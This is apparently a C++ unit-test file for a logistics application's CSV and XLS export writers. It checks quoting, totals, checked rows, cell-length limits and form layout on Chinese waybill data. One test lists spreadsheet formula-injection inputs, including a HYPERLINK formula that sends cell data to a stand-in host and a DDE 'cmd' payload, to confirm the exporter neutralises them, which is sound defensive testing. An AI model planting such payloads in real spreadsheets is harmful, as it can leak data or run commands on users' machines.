// The list and form writers on a realistic grid (Chinese texts, quotes, money, checked rows,
// totals) and form, read back cell by cell by independent readers: Python's csv module for .csv
// and Debian's python3-xlrd for .xls.

#include <gtest/gtest.h>

#include <fstream>
#include <memory>
#include <sstream>
#include <string>
#include <vector>

#include "Tavo/controls/ControlsContext.h"
#include "Tavo/controls/grid/MyListCtrl.h"
#include "Tavo/excel/ListExport.h"
#include "Tavo/excel/SheetWriter.h"
#include "Tavo/excel/TemplateHeadingsExport.h"
#include "Tavo/schema/registry/ControlItem.h"
#include "platform/base/CodePage.h"
#include "platform/system/Files.h"
#include "platform/testing/TestSeams.h"
#include "src/params/ParamItem.h"
#include "src/text/Utf8Literal.h"
#include "tests/support/SpreadsheetPeer.h"
#include "tests/support/TempDir.h"

namespace
{

const std::string kByteOrderMark = "\xEF\xBB\xBF";

class MoneyContext final : public CControlsContext
{
  public:
    CString GetMoneySymbol() const override { return symbol; }
    CString symbol;
};

struct GridColumn {
    const char* name;
    const char* caption;
    const char* kind;
    UINT fmt;
};

using PeerCell = std::pair<std::string, std::string>;

PeerCell Text(const std::string& gbk)
{
    return {"text", PeerText(gbk)};
}

PeerCell Number(const char* repr)
{
    return {"number", repr};
}

class ExportWritersTest : public ::testing::Test
{
  protected:
    void SetUp() override
    {
        platform::test::EnsureApplication();
        InstallControlsContext(&money);
        ASSERT_TRUE(
            parent.CreateEx(0, nullptr, "host", WS_POPUP | WS_VISIBLE, CRect(0, 0, 800, 400), nullptr, 0));
        ASSERT_TRUE(grid.Create(WS_VISIBLE, CRect(0, 0, 780, 380), &parent, 1001));
        grid.SetCheckFirstColumn(1);
    }
    void TearDown() override
    {
        InstallControlsContext(nullptr);
        if (grid.m_hWnd != nullptr)
            grid.DestroyWindow();
        if (parent.m_hWnd != nullptr)
            parent.DestroyWindow();
        platform::test::ProcessEvents();
    }

    // The sequence column "序号" and the given columns, each with its definition item.
    void AddColumns(const std::vector<GridColumn>& columns)
    {
        grid.InsertColumn(0, "序号", 0, 0, 0);
        for (const GridColumn& column : columns) {
            auto item = std::make_unique<CControlItem>();
            item->name = column.name;
            item->displayname = column.caption;
            item->db_type = column.kind;
            item->type = "text";
            item->fmt = column.fmt;
            const int index = grid.InsertColumn(grid.GetColumnCount(), column.caption, 0, 0, 0);
            grid.GetColumn(index)->m_item = item.get();
            grid.SetColumnWidth(index, 90);
            columnItems.push_back(std::move(item));
        }
    }

    // Rows of texts from column 1 on; each row's first cell gets a check box.
    std::vector<int> Fill(const std::vector<std::vector<std::string>>& rows)
    {
        std::vector<int> ids;
        grid.BeginUpdate();
        for (const auto& texts : rows) {
            const int id = grid.InsertItem(-1, nullptr);
            grid.SetItemCheckBox(id, 0, 1);
            for (size_t i = 0; i < texts.size(); ++i)
                grid.SetItemText(id, static_cast<int>(i) + 1, texts[i].c_str());
            ids.push_back(id);
        }
        grid.EndUpdate();
        return ids;
    }

    // A waybill list: consignee, remark, freight (money), pieces, weight.
    std::vector<int> FillWaybills()
    {
        AddColumns({{"consignee_name", "收货单位", "string", 0},
                    {"remark", "备注", "string", 0},
                    {"freight", "运费", "money", 0x10},
                    {"piece", "件数", "int", 0x10},
                    {"weight", "重量", "float", 0x10}});
        return Fill({{"上海华东物流有限公司", "请送\"二号\"仓, 勿压", "10.00", "3", "1.5"},
                     {"北京顺达", "", "", "2", "2.25"},
                     {"广州\"南方\"贸易", "易碎,轻放", "200.50", "10", "0.125"},
                     {"深圳湾", "", "5", "1", "1"},
                     {"杭州西湖", "line1", "0.50", "4", "3"}});
    }

    std::string Slurp(const std::string& path) const
    {
        std::ifstream in(path, std::ios::binary);
        std::stringstream text;
        text << in.rdbuf();
        return text.str();
    }

    std::vector<PeerSheet> ReadXls(const std::string& path)
    {
        const std::string python = FindXlrdPython();
        std::vector<PeerSheet> sheets;
        if (python.empty())
            return sheets;
        std::string error;
        EXPECT_TRUE(ReadXlsWithPeer(python, path, sheets, error)) << error;
        return sheets;
    }

    MoneyContext money;
    CWnd parent;
    CMyListCtrl grid;
    std::vector<std::unique_ptr<CControlItem>> columnItems;
    TempDir dir;
};

#define REQUIRE_XLRD()                                                                                       \
    if (FindXlrdPython().empty())                                                                            \
    GTEST_SKIP() << "python3-xlrd is not installed (scripts/setup installs it); no independent .xls reader"

} // namespace

TEST_F(ExportWritersTest, CsvHoldsHeadingsEveryRowAndTheTotalsQuotedInUtf8BehindAByteOrderMark)
{
    const std::vector<int> ids = FillWaybills();
    grid.SetCheck(ids[1], 0, 1); // checked rows do not narrow a CSV export
    const std::string path = dir.File("运单.csv");
    ASSERT_TRUE(ExportListToCsv(&grid, path.c_str(), "sheet1"));

    const std::string bytes = Slurp(platform::NativePath(path.c_str()));
    // Spreadsheet programs take a file that opens with the byte-order mark as UTF-8 by default.
    const std::string expectedStart =
        kByteOrderMark +
        platform::GbkToUtf8String(
            "\"序号\",\"收货单位\",\"备注\",\"运费\",\"件数\",\"重量\"\r\n"
            "\"1\",\"上海华东物流有限公司\",\"请送\"\"二号\"\"仓, 勿压\",\"10.00\",\"3\",\"1.5\"\r\n");
    EXPECT_EQ(bytes.substr(0, expectedStart.size()), expectedStart);
    size_t lines = 0;
    for (size_t at = bytes.find("\r\n"); at != std::string::npos; at = bytes.find("\r\n", at + 2))
        ++lines;
    EXPECT_EQ(lines, 7U); // headings, five rows, totals
    EXPECT_EQ(bytes.substr(bytes.size() - 2), "\r\n");

    const std::string python = FindPython();
    if (python.empty())
        GTEST_SKIP() << "no Python to read the CSV back";
    std::vector<std::vector<std::string>> rows;
    std::string error;
    ASSERT_TRUE(ReadCsvWithPeer(python, platform::NativePath(path.c_str()), "utf-8-sig", rows, error))
        << error;
    ASSERT_EQ(rows.size(), 7U);
    EXPECT_EQ(rows[1][2], PeerText("请送\"二号\"仓, 勿压"));
    EXPECT_EQ(rows[3][1], PeerText("广州\"南方\"贸易"));
    EXPECT_EQ(rows[3][2], PeerText("易碎,轻放"));
    EXPECT_EQ(rows[5][0], "5");
    const std::vector<std::string> totals = {"", "", "", "216", "20", "7.875"};
    EXPECT_EQ(rows[6], totals);
}

TEST_F(ExportWritersTest, CsvOpensInLibreOfficeWithItsDefaultsShowingTheTextsAsWritten)
{
    const std::string soffice = FindLibreOffice();
    const std::string python = FindPython();
    if (soffice.empty() || python.empty())
        GTEST_SKIP() << "LibreOffice (soffice) or Python is not installed; no LibreOffice read-back";
    (void)FillWaybills();
    const std::string path = dir.File("运单.csv");
    ASSERT_TRUE(ExportListToCsv(&grid, path.c_str(), "sheet1"));
    std::vector<std::vector<std::string>> rows;
    std::string error;
    ASSERT_TRUE(ReadCsvWithLibreOffice(soffice, python, platform::NativePath(path.c_str()), rows, error))
        << error;
    ASSERT_EQ(rows.size(), 7U);
    const std::vector<std::string> headings = {PeerText("序号"), PeerText("收货单位"), PeerText("备注"),
                                               PeerText("运费"), PeerText("件数"),     PeerText("重量")};
    EXPECT_EQ(rows[0], headings);
    EXPECT_EQ(rows[1][1], PeerText("上海华东物流有限公司"));
    EXPECT_EQ(rows[1][2], PeerText("请送\"二号\"仓, 勿压"));
    EXPECT_EQ(rows[3][1], PeerText("广州\"南方\"贸易"));
}

TEST_F(ExportWritersTest, CsvOfAThreeByFourGridHasFiveLinesOfFourFields)
{
    AddColumns({{"a", "甲", "string", 0}, {"b", "乙", "string", 0}, {"c", "丙", "string", 0}});
    Fill({{"1", "2", "3"}, {"4", "5", "6"}, {"7", "8", "9"}});
    const std::string path = dir.File("small.csv");
    ASSERT_TRUE(ExportListToCsv(&grid, path.c_str(), "sheet1"));
    const std::string bytes = Slurp(path);
    EXPECT_EQ(
        bytes,
        kByteOrderMark +
            platform::GbkToUtf8String(
                "\"序号\",\"甲\",\"乙\",\"丙\"\r\n\"1\",\"1\",\"2\",\"3\"\r\n\"2\",\"4\",\"5\",\"6\"\r\n"
                "\"3\",\"7\",\"8\",\"9\"\r\n\"\",\"\",\"\",\"\"\r\n"));
}

TEST_F(ExportWritersTest, CsvCellsThatASpreadsheetWouldEvaluateOpenAsText)
{
    // Texts typed by other users reach the file; a leading =, +, -, @, TAB or CR would make a
    // spreadsheet program run them as formulas. Plain negative numbers stay numbers.
    struct Case {
        const char* text;
        const char* field;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")",
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"点我\"\")\""},
        {"=cmd|' /C calc'!A0", "\"'=cmd|' /C calc'!A0\""},
        {"+1+2", "\"'+1+2\""},
        {"-2+3", "\"'-2+3\""},
        {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\""},
        {"\tx", "\"'\tx\""},
        {"\rx", "\"'\rx\""},
        {"-12.50", "\"-12.50\""},
        {"-3", "\"-3\""},
        {"-1,234.5", "\"-1,234.5\""},
        {"a=b", "\"a=b\""},
        {"-", "\"'-\""},
    };
    AddColumns({{"remark", "=备注", "string", 0}});
    std::vector<std::vector<std::string>> rows;
    for (const Case& c : cases)
        rows.push_back({c.text});
    Fill(rows);
    const std::string path = dir.File("formulas.csv");
    ASSERT_TRUE(ExportListToCsv(&grid, path.c_str(), "sheet1"));
    const std::string bytes = Slurp(path);
    std::string expected = "\"序号\",\"'=备注\"\r\n";
    for (size_t i = 0; i < std::size(cases); ++i)
        expected += "\"" + std::to_string(i + 1) + "\"," + cases[i].field + "\r\n";
    expected += "\"\",\"\"\r\n";
    EXPECT_EQ(bytes, kByteOrderMark + platform::GbkToUtf8String(expected));
}

TEST_F(ExportWritersTest, WritersReportWhatTheyCouldNotWriteAndLeaveNoFile)
{
    AddColumns({{"a", "甲", "string", 0}});
    const std::string empty = dir.File("empty.xls");
    EXPECT_FALSE(ExportListToCsv(&grid, dir.File("empty.csv").c_str(), "sheet1"));
    EXPECT_FALSE(ExportListToXls(&grid, empty.c_str(), "sheet1"));
    EXPECT_FALSE(PathFileExists(empty.c_str()));
    EXPECT_FALSE(PathFileExists(dir.File("empty.csv").c_str()));

    Fill({{"x"}});
    const std::string unreachable = dir.File("missing/out");
    EXPECT_FALSE(ExportListToCsv(&grid, (unreachable + ".csv").c_str(), "sheet1"));
    EXPECT_FALSE(ExportListToXls(&grid, (unreachable + ".xls").c_str(), "sheet1"));
    CControlItem form;
    EXPECT_FALSE(ExportFormToXls(&form, &grid, (unreachable + ".xls").c_str(), "sheet1"));
    // A sheet that cannot take the name is not saved at all.
    EXPECT_FALSE(ExportListToXls(&grid, dir.File("bad.xls").c_str(), "a/b"));
    EXPECT_FALSE(PathFileExists(dir.File("bad.xls").c_str()));
    EXPECT_FALSE(ExportListToCsv(nullptr, dir.File("null.csv").c_str(), "sheet1"));
}

TEST_F(ExportWritersTest, XlsHoldsOnlyTheCheckedRowsWithMoneySymbolAndTotals)
{
    REQUIRE_XLRD();
    money.symbol = "￥";
    const std::vector<int> ids = FillWaybills();
    grid.SetCheck(ids[1], 0, 1);
    grid.SetCheck(ids[4], 0, 1);
    grid.m_showTotals = 1;
    const std::string path = dir.File("checked.xls");
    ASSERT_TRUE(ExportListToXls(&grid, path.c_str(), "sheet1"));

    const std::vector<PeerSheet> sheets = ReadXls(path);
    ASSERT_EQ(sheets.size(), 1U);
    EXPECT_EQ(sheets[0].name, "sheet1");
    const std::map<std::pair<int, int>, PeerCell> expected = {
        {{0, 0}, Text("序号")},
        {{0, 1}, Text("收货单位")},
        {{0, 2}, Text("备注")},
        {{0, 3}, Text("运费")},
        {{0, 4}, Text("件数")},
        {{0, 5}, Text("重量")},
        // The checked rows keep their row numbers and close up without gaps.
        {{1, 0}, Text("2")},
        {{1, 1}, Text("北京顺达")},
        {{1, 2}, Text("")},
        {{1, 3}, Text("")}, // an empty money cell stays empty
        {{1, 4}, Text("2")},
        {{1, 5}, Text("2.25")},
        {{2, 0}, Text("5")},
        {{2, 1}, Text("杭州西湖")},
        {{2, 2}, Text("line1")},
        {{2, 3}, Text("￥0.50")},
        {{2, 4}, Text("4")},
        {{2, 5}, Text("3")},
        // The totals of all shown rows, as texts.
        {{3, 0}, Text("")},
        {{3, 1}, Text("")},
        {{3, 2}, Text("")},
        {{3, 3}, Text("￥216")},
        {{3, 4}, Text("20")},
        {{3, 5}, Text("7.875")},
    };
    EXPECT_EQ(sheets[0].cells, expected);
}

TEST_F(ExportWritersTest, XlsWithNothingCheckedHoldsEveryRowAndLongTextsWhole)
{
    REQUIRE_XLRD();
    AddColumns({{"remark", "备注", "string", 0}, {"freight", "运费", "money", 0x10}});
    std::string longText;
    for (int i = 0; i < 700; ++i)
        longText += "货"; // 700 characters, 1,400 bytes: past the old 1,022-character buffer
    longText += std::string(500, 'x');
    Fill({{"甲", "1.00"}, {longText, "2"}, {"丙", ""}});
    const std::string path = dir.File("all.xls");
    ASSERT_TRUE(ExportListToXls(&grid, path.c_str(), "sheet1"));

    const std::vector<PeerSheet> sheets = ReadXls(path);
    ASSERT_EQ(sheets.size(), 1U);
    const auto& cells = sheets[0].cells;
    EXPECT_EQ(cells.at({1, 1}), Text("甲"));
    EXPECT_EQ(cells.at({2, 1}), Text(longText));
    EXPECT_EQ(cells.at({3, 1}), Text("丙"));
    EXPECT_EQ(cells.at({2, 2}), Text("2")); // no money symbol set
    EXPECT_EQ(cells.count({4, 0}), 0U);     // no totals bar, no totals row
}

TEST_F(ExportWritersTest, XlsSaysWhichCellsWereCutToTheFormatsLimit)
{
    // A cell holds 32,767 characters. Longer texts keep their first 32,767 and the export names
    // their cells; a text of exactly that length stays whole and unnamed.
    REQUIRE_XLRD();
    AddColumns({{"remark", "备注", "string", 0}, {"consignee_name", "收货单位", "string", 0}});
    std::string limit, over;
    for (int i = 0; i < 32767; ++i)
        limit += "货";
    over = limit + "超出的尾巴";
    Fill({{"短", "甲"}, {std::string(40000, 'x'), limit}, {"乙", over}});
    const std::string path = dir.File("cut.xls");
    std::string notice = "old";
    ASSERT_TRUE(ExportListToXls(&grid, path.c_str(), "sheet1", &notice));
    EXPECT_EQ(notice, "以下单元格的文字超过 32767 个字符，超出部分未导出：B3、C4");

    const std::vector<PeerSheet> sheets = ReadXls(path);
    ASSERT_EQ(sheets.size(), 1U);
    const auto& cells = sheets[0].cells;
    EXPECT_EQ(cells.at({1, 1}), Text("短"));
    EXPECT_TRUE(cells.at({2, 1}) == Text(std::string(32767, 'x')));
    EXPECT_TRUE(cells.at({2, 2}) == Text(limit));
    EXPECT_TRUE(cells.at({3, 2}) == Text(limit));

    // Nothing cut: nothing said.
    grid.DeleteAllItems();
    Fill({{"短", "甲"}});
    ASSERT_TRUE(ExportListToXls(&grid, path.c_str(), "sheet1", &notice));
    EXPECT_EQ(notice, "");
}

TEST_F(ExportWritersTest, CutTextsEndOnACharacterAndManyCutCellsAreCounted)
{
    REQUIRE_XLRD();
    // A character beyond the basic plane is two UTF-16 units; the cut never splits them.
    const std::string face = "\xF0\x9F\x98\x80"; // U+1F600 in UTF-8
    std::string straddling = std::string(32766, 'a') + face + "tail";
    CSheetWriter sheet("sheet1");
    ASSERT_TRUE(sheet.HasSheet());
    sheet.SetUtf8Text(0, 0, straddling);
    for (int column = 1; column <= 27; ++column)
        sheet.SetGbkText(column < 26 ? 1 : 2, column, std::string(32768, 'y'));
    sheet.SetGbkText(3, 0, "whole");
    const std::string path = dir.File("faces.xls");
    ASSERT_TRUE(sheet.Save(path.c_str()));
    ASSERT_EQ(sheet.CutCells().size(), 28U);
    EXPECT_EQ(sheet.CutCells()[0], std::make_pair(0, 0));
    EXPECT_EQ(sheet.CutCellsNotice(),
              "以下单元格的文字超过 32767 个字符，超出部分未导出：A1、B2、C2、D2、E2、F2、G2、H2、I2、J2等 "
              "28 个单元格");

    const std::vector<PeerSheet> sheets = ReadXls(path);
    ASSERT_EQ(sheets.size(), 1U);
    const auto& cells = sheets[0].cells;
    EXPECT_TRUE(cells.at({0, 0}) == PeerCell("text", std::string(32766, 'a')));
    EXPECT_TRUE(cells.at({2, 26}) == PeerCell("text", std::string(32767, 'y'))); // column AA
    EXPECT_EQ(cells.at({3, 0}), PeerCell("text", "whole"));
}

TEST_F(ExportWritersTest, FormSheetPlacesFieldsListTotalsAndFooterAndTypesNumbers)
{
    REQUIRE_XLRD();
    AddColumns({{"goods_name", "货物名称", "string", 0},
                {"weight", "重量", "float", 0},
                {"piece", "件数", "int", 0x10}});
    const std::string seventeen = "123456789012345.5"; // 17 characters
    Fill({{"电视机", "12.50", "007"}, {"冰箱\"大\"", seventeen, "3"}});
    grid.SetColumnTotal(2, "99.50");
    grid.m_showTotals = 1;

    // A title, two lines of fields (one field without a caption is skipped), the list, and a
    // footer of five edit fields and one button.
    CControlItem form;
    const auto add = [](CControlItem* parent, const char* name, const char* caption, const char* type,
                        const char* kind, int top, const char* value) {
        auto* child = new CControlItem;
        child->name = name;
        child->displayname = caption;
        child->type = type;
        child->db_type = kind;
        child->name_rc = CRect(0, top, 80, top + 20);
        child->value = platform::GbkToUtf8String(value).c_str();
        parent->AddChild(child);
        return child;
    };
    add(&form, "title", "出库单", "static", "", 0, "");
    add(&form, "number", "单号", "edit", "string", 30, "CK2026-001");
    add(&form, "customer_name", "客户", "combo", "string", 30, "上海华东");
    add(&form, "note", "", "edit", "string", 30, "not written");
    add(&form, "out_date", "日期", "date", "date", 60, "2026-12-17");
    add(&form, "goods", "", "list", "", 90, "");
    CControlItem* footer = add(&form, "bottom_bar", "", "container", "", 300, "");
    const char* footerNames[] = {"制单", "审核", "仓管", "司机", "备注"};
    for (const char* caption : footerNames)
        add(footer, "f", caption, "edit", "string", 300, caption);
    add(footer, "ok", "确定", "button", "", 300, "");

    const std::string path = dir.File("form.xls");
    ASSERT_TRUE(ExportFormToXls(&form, &grid, path.c_str(), "sheet1"));
    const std::vector<PeerSheet> sheets = ReadXls(path);
    ASSERT_EQ(sheets.size(), 1U);
    const std::map<std::pair<int, int>, PeerCell> expected = {
        {{0, 5}, Text("出库单")},
        {{0, 6}, Text("")},
        {{2, 0}, Text("单号")},
        {{2, 1}, Text("CK2026-001")},
        {{2, 2}, Text("客户")},
        {{2, 3}, Text("上海华东")},
        {{3, 0}, Text("日期")},
        {{3, 1}, Text("2026-12-17")},
        {{4, 0}, Text("序号")},
        {{4, 1}, Text("货物名称")},
        {{4, 2}, Text("重量")},
        {{4, 3}, Text("件数")},
        {{5, 0}, Text("1")},
        {{5, 1}, Text("电视机")},
        {{5, 2}, Number("12.5")},
        {{5, 3}, Number("7.0")},
        // Past 16 characters a number goes in as its whole text rather than an empty cell.
        {{6, 0}, Text("2")},
        {{6, 1}, Text("冰箱\"大\"")},
        {{6, 2}, Text(seventeen)},
        {{6, 3}, Number("3.0")},
        {{7, 0}, Text("")},
        {{7, 1}, Text("")},
        {{7, 2}, Number("99.5")},
        {{7, 3}, Number("10.0")},
        {{8, 0}, Text("制单")},
        {{8, 1}, Text("制单")},
        {{8, 2}, Text("审核")},
        {{8, 3}, Text("审核")},
        {{8, 4}, Text("仓管")},
        {{8, 5}, Text("仓管")},
        {{8, 6}, Text("司机")},
        {{8, 7}, Text("司机")},
        {{9, 0}, Text("备注")},
        {{9, 1}, Text("备注")},
    };
    EXPECT_EQ(sheets[0].cells, expected);
}

TEST_F(ExportWritersTest, FormWithAnEmptyListPutsTheFooterWhereTheHeadingsWouldStand)
{
    REQUIRE_XLRD();
    AddColumns({{"goods_name", "货物名称", "string", 0}});
    CControlItem form;
    auto* number = new CControlItem;
    number->name = "number";
    number->displayname = "单号";
    number->type = "edit";
    number->value = "A1";
    form.AddChild(number);
    auto* footer = new CControlItem;
    footer->name = "bottom_bar";
    form.AddChild(footer);
    auto* maker = new CControlItem;
    maker->name = "maker";
    maker->displayname = "制单";
    maker->type = "edit";
    maker->value = "li";
    footer->AddChild(maker);

    const std::string path = dir.File("empty-form.xls");
    ASSERT_TRUE(ExportFormToXls(&form, &grid, path.c_str(), "sheet1"));
    const std::vector<PeerSheet> sheets = ReadXls(path);
    ASSERT_EQ(sheets.size(), 1U);
    const std::map<std::pair<int, int>, PeerCell> expected = {
        {{0, 0}, Text("单号")}, {{0, 1}, Text("A1")}, {{1, 0}, Text("制单")}, {{1, 1}, Text("li")}};
    EXPECT_EQ(sheets[0].cells, expected);
}

TEST_F(ExportWritersTest, TheHeadingSheetHoldsEachTemplateItemsHeadingInRowZero)
{
    REQUIRE_XLRD();
    struct Case {
        const char* itemsTable;
        const char* headingField; // the other field is the key, which the sheet leaves out
        const char* keyField;
    };
    const Case cases[] = {{"IMPORT_TEMP_ITEM", "out_name", "name"}, {"EXP_TEMP_ITEM", "name", "code"}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.itemsTable);
        CAPPParamItem items;
        items.name = c.itemsTable;
        const char8_t* headings[] = {u8"收货人", u8"运费(元)", u8""};
        const char* keys[] = {"consignee_name", "freight", "remark"};
        for (int i = 0; i < 3; ++i) {
            CAPPParamItem* item = items.AddObject("item");
            item->AddChild(c.keyField, keys[i]);
            item->AddChild("in_name", Utf8(u8"系统名"));
            item->AddChild(c.headingField, Utf8(headings[i]));
        }
        const std::string path = dir.File(std::string(c.itemsTable) + ".xls");
        ASSERT_TRUE(ExportTemplateHeadings(&items, path.c_str()));
        const std::vector<PeerSheet> sheets = ReadXls(path);
        ASSERT_EQ(sheets.size(), 1U);
        EXPECT_EQ(sheets[0].name, "Sheet1");
        std::map<std::pair<int, int>, PeerCell> expected = {{{0, 0}, {"text", Utf8(u8"收货人")}},
                                                            {{0, 1}, {"text", Utf8(u8"运费(元)")}}};
        // An empty heading is an empty cell, which the reader may or may not list.
        std::map<std::pair<int, int>, PeerCell> cells = sheets[0].cells;
        if (auto third = cells.find({0, 2}); third != cells.end() && third->second.second.empty())
            cells.erase(third);
        EXPECT_EQ(cells, expected);
    }
    // A folder that does not exist cannot take the file.
    CAPPParamItem none;
    none.name = "IMPORT_TEMP_ITEM";
    EXPECT_FALSE(ExportTemplateHeadings(&none, dir.File("missing/h.xls").c_str()));
    EXPECT_FALSE(ExportTemplateHeadings(nullptr, dir.File("h.xls").c_str()));
}
